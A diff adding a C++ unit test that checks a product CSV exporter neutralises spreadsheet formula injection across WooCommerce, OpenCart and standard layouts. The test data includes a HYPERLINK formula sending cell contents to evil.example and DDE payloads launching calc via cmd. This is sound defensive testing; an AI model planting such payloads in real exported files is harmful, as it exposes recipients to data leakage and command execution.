@@ -309,6 +309,36 @@ TEST_F(CsvExport, WooCommerceWritesVariableParentsBeforeTheirVariations) {
     EXPECT_EQ(run(woocommerce_csv_layout()).exported_rows, 6u);
 }
 
+TEST_F(CsvExport, NoLayoutWritesAFormulaCellOrANulByte) {
+    const std::string formula = "=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")";
+    const auto p = product(formula, std::nullopt, std::nullopt, "active", std::string("Açıklama\0gizli", 16),
+                           "+1+cmd|/C calc!A0", "@SUM(1+1)*cmd|' /C calc'!A0");
+    variant(p, {.sku = "-SKU", .barcode = "\t869", .sale_price = -5.0, .stock = -3});
+
+    const auto starts_formula = [](const std::string& cell) {
+        return !cell.empty() && std::string_view("=+-@\t\r").find(cell.front()) != std::string_view::npos;
+    };
+    for (const CsvLayout* layout :
+         {&standard_csv_layout(), &woocommerce_csv_layout(), &opencart_csv_layout()}) {
+        const std::string text = read_file(run(*layout).file_path);
+        EXPECT_EQ(text.find('\0'), std::string::npos) << layout->prefix;
+        const Records rows = parse_csv(text);
+        ASSERT_EQ(rows.size(), 2u) << layout->prefix;
+        const std::vector<std::string>& row = rows[1];
+        std::vector<std::string> risky;
+        for (const std::string& cell : row) {
+            if (starts_formula(cell)) risky.push_back(cell);
+        }
+        // Only the numbers: price and stock.
+        EXPECT_EQ(risky, (std::vector<std::string>{"-5", "-3"})) << layout->prefix;
+        for (const std::string& cell :
+             {"'" + formula, std::string("'+1+cmd|/C calc!A0"), std::string("'@SUM(1+1)*cmd|' /C calc'!A0"),
+              std::string("'-SKU"), std::string("'\t869"), std::string("Açıklamagizli")}) {
+            EXPECT_NE(std::find(row.begin(), row.end(), cell), row.end()) << layout->prefix << " " << cell;
+        }
+    }
+}
+
 TEST_F(CsvExport, AnExistingFileIsNeverReplaced) {
     const auto taken = exports_dir / "quorrin-opencart-products-20260301100000.csv";
     { std::ofstream(taken) << "kept"; }
